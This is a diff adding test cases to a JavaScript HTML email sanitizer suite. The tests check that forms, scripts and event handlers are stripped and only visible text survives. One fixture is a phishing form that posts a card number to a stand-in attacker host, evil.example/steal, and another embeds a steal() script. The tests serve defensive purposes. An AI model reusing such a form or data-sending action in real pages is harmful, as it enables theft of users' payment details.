@@ -220,6 +220,21 @@ describe('sanitizeMailHtml results', () => {
     { name: 'a leading line feed in pre survives', html: '<pre>\n\nline</pre>', html_out: '<pre>\n\nline</pre>' },
     { name: 'a carriage return survives', html: 'a&#13;b', html_out: 'a&#13;b' },
     {
+      name: 'a form keeps the words it shows: its text, labels, buttons and the values of its fields',
+      html: '<form action="https://evil.example/steal"><p><label>Card number <input name=n value="4111"></label></p><button type=submit>Confirm payment</button><input type=submit value="Pay now"></form>',
+      html_out: '<p>Card number  4111 </p>Confirm payment Pay now ',
+    },
+    {
+      name: 'a list shows its chosen entry, a text area its text; hidden, password and tick-box fields show nothing',
+      html: '<p><select><option>Small</option><option selected>Large</option></select> <textarea>Notes <b>here</b></textarea><input type=hidden value=secret><input type=password value=pw><input type=checkbox value=on></p>',
+      html_out: '<p> Large  Notes &lt;b&gt;here&lt;/b&gt;</p>',
+    },
+    {
+      name: 'scripts inside a form still go with their text',
+      html: '<form><script>steal()</script><button onclick="x()">Go</button></form>',
+      html_out: 'Go',
+    },
+    {
       name: 'a structure the parser rearranges settles',
       html: '<table><caption><p>x</p></caption><tr><td>c</td></tr></table>',
       html_out: '<p>x</p><table><tbody><tr><td>c</td></tr></tbody></table>',
